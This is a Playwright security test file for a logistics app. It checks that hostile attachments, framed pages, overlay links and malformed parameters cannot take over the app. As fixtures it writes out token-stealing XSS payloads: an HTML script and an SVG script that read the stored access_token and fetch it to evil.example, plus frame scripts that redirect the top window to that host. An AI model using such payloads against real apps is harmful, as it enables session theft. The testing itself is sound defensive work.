/*
 * Drives the app in a browser against made-up answers and checks three things: which page is on
 * top, which origin the app is at, and which requests left for the watched host. A test sets its
 * routes and listeners first, because they catch only what happens afterwards, and then opens
 * pages through openPath or taps. All but the SMS test start from openHome, which signs in and
 * waits for the home page. The top page's data-route is the sign that a step has finished, and
 * app.clock.runFor lets the app's delayed work happen before a test looks for unwanted effects.
 */
import type { Page, Request, Route } from '@playwright/test'
import { expect, signedInForwarder, test } from './support'

/**
 * Hostile input from outside: attachments and framed pages that try to run as the app, server
 * HTML that tries to lead the app away or cover it, double taps, an overlay left behind by a
 * closed page and a page parameter that is not a record.
 */

const HOME = 'pages/tabBar/indexPage/Index'
const ORDER_LIST = 'otherPages/orderCard/Index'
const DETAIL = 'otherPages/noticeMGT/NoticeDetail'
const WEB_VIEW = 'pages/tabBar/mineInfo/MyWebView'
const EXPORT_SECOND = 'otherPages/pickUpCounterOrder/retractAndReleaseConApply/export/SecondStep'
const DRIVER_DETAIL = 'otherPages/transportMgr/driver/DriverDetail'
const LOGIN = 'pages/login/Login'

/**
 * The locator is resolved again at each use, so it follows whichever page is on top at that
 * moment, not the page that was there when it was made.
 */
const top = (app: Page) => app.locator('.page-host.page-top')
const pagesOf = (app: Page, route: string) => app.locator(`.page-host[data-route="${route}"]`)

/** Every request that reached the attacker's host, from any tab of the browser. */
async function watchAttacker(app: Page): Promise<string[]> {
  // The array is returned while still empty and the route handler fills it later, so a caller must
  // keep this same array and compare it after the taps.
  const reached: string[] = []
  await app.context().route('https://evil.example/**', (route) => {
    reached.push(route.request().url())
    // The answer is made up locally, so nothing goes out to the network. A navigation answered
    // with 204 leaves the old document in place, so the recorded address shows an attempt that the
    // app's URL would not.
    return route.fulfill({ status: 204, body: '' })
  })
  return reached
}

async function openPath(app: Page, path: string, query?: Record<string, unknown>) {
  // evaluate passes a single argument, hence the pair, and waits for the promise that openPath
  // returns. The app must already be loaded, since __appNav lives on its window.
  await app.evaluate(
    ([p, q]) =>
      (
        window as unknown as { __appNav: { openPath(p: string, q?: unknown): Promise<void> } }
      ).__appNav.openPath(p as string, q),
    [path, query] as const,
  )
}

async function openHome(app: Page) {
  await signedInForwarder(app)
  await app.goto('/')
  await expect(top(app)).toHaveAttribute('data-route', HOME)
}

/** The notice detail, answered with this notice instead of the stand-in's. */
async function openNotice(app: Page, notice: Record<string, unknown>) {
  // The notice is spread last, so its fields win over the defaults: passing only content keeps id
  // 9 and the default title.
  await app.route('**/cms/information/app/queryAnnouncement**', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        code: 0,
        msg: '',
        result: { id: 9, title: '关于作业安排的通知', createTime: '2026-12-28 09:00:00', ...notice },
      }),
    }),
  )
  await openPath(app, '/' + DETAIL, { info: { id: 9 } })
  await expect(top(app)).toHaveAttribute('data-route', DETAIL)
  // The route changes before the article is necessarily drawn, so this waits for the title before
  // a test reaches into the content.
  await expect(top(app).locator('.article-title')).toBeVisible()
}

/**
 * The fetch goes out on whatever origin the script runs. Where no token is stored the address ends
 * in "t=null", and it is still recorded, so an empty list means that the script did not run at
 * all.
 */
const stealToken =
  "<script>fetch('https://evil.example/steal?t=' + encodeURIComponent(localStorage.getItem('access_token')))</script>"

test.describe('an attachment', () => {
  test.beforeEach(async ({ app }) => {
    // The route is set on the context, not on the page, so it also answers a tab that the
    // attachment opens.
    await app.context().route('https://files.attack.example/**', (route) => {
      // The answer's type follows the address, not what the name promises: b.pdf does not end in
      // .svg, so the file shown as a PDF arrives as text/html with the script inside.
      const svg = route.request().url().endsWith('.svg')
      return route.fulfill({
        headers: { 'Access-Control-Allow-Origin': '*' },
        contentType: svg ? 'image/svg+xml' : 'text/html',
        body: svg
          ? `<svg xmlns="http://www.w3.org/2000/svg"><script>fetch('https://evil.example/svg?t=' + localStorage.getItem('access_token'))</script></svg>`
          : `<html><body>${stealToken}</body></html>`,
      })
    })
  })

  for (const [name, path] of [
    ['说明.html', 'https://files.attack.example/a.html'],
    ['报告.pdf', 'https://files.attack.example/b.pdf'],
    ['图.svg', 'https://files.attack.example/c.svg'],
  ] as const) {
    test(`served as HTML or SVG (${name}) never runs as the app`, async ({ app }) => {
      const reached = await watchAttacker(app)
      await openHome(app)
      await openNotice(app, { content: '<p>见附件</p>', attachmentList: [{ name, path }] })
      // The listener has to be in place before the click, or a tab opened by the click could be
      // missed.
      const opened: Page[] = []
      app.context().on('page', (p) => opened.push(p))
      await top(app).locator('.article-file', { hasText: name }).click()
      await app.clock.runFor(1500)
      // A script gets its chance to run while the tab loads, so the list is read only after that.
      // The catch covers a tab that has already closed.
      for (const p of opened) await p.waitForLoadState().catch(() => {})
      expect(reached).toEqual([])
      // A tab that opened has no handle on the app's window.
      for (const p of opened)
        expect(await p.evaluate(() => window.opener === null).catch(() => true)).toBe(true)
      await expect(top(app)).toHaveAttribute('data-route', DETAIL)
    })
  }
})

test('a framed page cannot navigate the app, and the app is never framed in itself', async ({
  app,
  baseURL,
}) => {
  const reached = await watchAttacker(app)
  // The frame tries twice: at once from its script, without any user action, and again from the
  // button. Browsers may judge the two differently, so both are needed.
  await app.context().route('https://outside.example/**', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<html><body><button id="go" onclick="top.location.href='https://evil.example/away'" style="width:200px;height:60px">继续</button>
        <script>try { top.location.href = 'https://evil.example/at-once' } catch (e) {}</script></body></html>`,
    }),
  )
  await openHome(app)
  await openPath(app, '/' + WEB_VIEW, { url: 'https://outside.example/page.html' })
  await expect(top(app)).toHaveAttribute('data-route', WEB_VIEW)
  const frame = app.frameLocator('.webview-frame')
  await frame.locator('#go').click()
  await app.clock.runFor(500)
  // Only the origin is compared, because the rest of the app's address may change as pages open.
  expect(new URL(app.url()).origin).toBe(new URL(baseURL!).origin)
  await expect(top(app)).toHaveAttribute('data-route', WEB_VIEW)
  expect(reached).toEqual([])

  // The second half hands the web view the app's own address, for which no iframe may be drawn.
  await openPath(app, '/' + WEB_VIEW, { url: `${new URL(baseURL!).origin}/#/${HOME}` })
  await expect(top(app).locator('iframe')).toHaveCount(0)
})

test('server HTML cannot lead the app away nor lay a link over it', async ({ app, baseURL }) => {
  const reached = await watchAttacker(app)
  await openHome(app)
  // The picture is a data URL and needs no request. It is 300 by 120, the same as the area's
  // coords, so the later click at 50,50 falls inside the area.
  const picture = `data:image/svg+xml,${encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" width="300" height="120"><rect width="300" height="120" fill="#7fa7e8"/></svg>')}`
  await openNotice(app, {
    content:
      `<p>作业安排</p><img class="map-img" src="${picture}" usemap="#m" width="300" height="120">` +
      '<map name="m"><area shape="rect" coords="0,0,300,120" href="https://evil.example/area"></map>' +
      '<a class="cover" href="https://evil.example/cover" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;display:block">点此领取</a>',
  })
  const detail = top(app)
  await expect(detail.locator('.cover')).not.toHaveCSS('position', 'fixed')
  // The image map's area opens the outside page in the browser's own tab, never in the app's.
  const popup = app
    .context()
    .waitForEvent('page', { timeout: 3000 })
    .catch(() => null)
  await detail.locator('.map-img').click({ position: { x: 50, y: 50 } })
  // The popup is null when no tab opens within 3 seconds. Either outcome passes, as long as the
  // app itself stays where it was.
  await (await popup)?.close()
  expect(new URL(app.url()).origin).toBe(new URL(baseURL!).origin)
  await expect(top(app)).toHaveAttribute('data-route', DETAIL)
  // Nothing covers the back arrow: it takes the user back.
  await detail.locator('.app-nav-back').click({ timeout: 3000 })
  await expect(top(app)).toHaveAttribute('data-route', HOME)
  // The area's address may be requested, since it may open in a tab of its own; a request for
  // /cover would fail here.
  expect(reached.filter((u) => !u.includes('/area'))).toEqual([])
})

test.describe('double taps', () => {
  test('on a tile open its page once; on the back arrow go back one page', async ({ app }) => {
    await openHome(app)
    await app.locator('.home-tile', { hasText: '委托车队' }).dblclick()
    await expect(top(app)).toHaveAttribute('data-route', ORDER_LIST)
    await app.clock.runFor(500)
    await expect(pagesOf(app, ORDER_LIST)).toHaveCount(1)

    // The stack is now home, order list, notice. A double tap that went back twice would end at
    // home, so landing on the order list proves a single step.
    await openNotice(app, { content: '<p>通知</p>' })
    await app.clock.runFor(500)
    await top(app).locator('.app-nav-back').dblclick()
    await app.clock.runFor(500)
    await expect(top(app)).toHaveAttribute('data-route', ORDER_LIST)
    await expect(pagesOf(app, DETAIL)).toHaveCount(0)
  })

  test('on "获取验证码" send one SMS', async ({ app }) => {
    const asked: Request[] = []
    // The first request is held for 300 ms, while the three clicks below are pressed for about 3 ×
    // 40 = 120 ms, so the later taps arrive before any answer.
    await app.route('**/prod-api/auth/checkcode**', async (route) => {
      asked.push(route.request())
      await new Promise((r) => setTimeout(r, 300))
      await route.continue()
    })
    await app.goto('/')
    await expect(top(app)).toHaveAttribute('data-route', LOGIN, { timeout: 10_000 })
    await app.getByRole('tab', { name: '验证码登录' }).click()
    await app.getByPlaceholder('请输入手机号').fill('13800000001')
    const code = app.locator('.login-code')
    await code.click({ clickCount: 3, delay: 40 })
    await expect(code).toHaveText('60秒后重发')
    expect(asked).toHaveLength(1)
  })
})

test('a loading overlay leaves with its page: after the back key the app takes taps at once', async ({
  app,
}) => {
  await openHome(app)
  // The route is kept and left unanswered, so the page is still loading when the user goes back.
  let held: Route | null = null
  await app.route('**/container/app/companyDriver/getDriverDetail**', (route) => {
    held = route
  })
  await openPath(app, '/' + DRIVER_DETAIL, { data: { id: 'D1' } })
  await expect(top(app)).toHaveAttribute('data-route', DRIVER_DETAIL)
  await expect(app.locator('.app-loading')).toBeVisible()
  await expect.poll(() => held !== null).toBe(true)
  await app.goBack()
  await expect(top(app)).toHaveAttribute('data-route', HOME)
  await expect(app.locator('.app-loading')).toHaveCount(0)
  // The late failure of the closed page's request shows no dialog over the page now in front.
  await held!.fulfill({ status: 500, body: '' })
  await app.clock.runFor(500)
  await expect(app.locator('.van-dialog')).toHaveCount(0)
  // A click fails if another element would receive it, so this also proves that no leftover layer
  // covers the tile.
  await app.locator('.home-tile', { hasText: '委托车队' }).click()
  await expect(top(app)).toHaveAttribute('data-route', ORDER_LIST)
})

test('the export second step with a page parameter that is not a record says so and sends nothing', async ({
  app,
}) => {
  await openHome(app)
  const saved: string[] = []
  app.on('request', (r) => {
    if (r.method() === 'POST' && /tpContainerManage|containerApply|save|add/i.test(r.url()))
      saved.push(r.url())
  })
  // The value is valid JSON but parses to the string abc, so the page has to check the kind of
  // value and not only whether parsing succeeds.
  await openPath(app, '/' + EXPORT_SECOND, { firstStepFormData: '"abc"' })
  await expect(top(app)).toHaveAttribute('data-route', EXPORT_SECOND)
  await expect(app.getByText('参数错误')).toBeVisible()
  await top(app).locator('.ess-submit').click()
  await expect(app.getByText('参数错误').last()).toBeVisible()
  expect(saved).toEqual([])
})
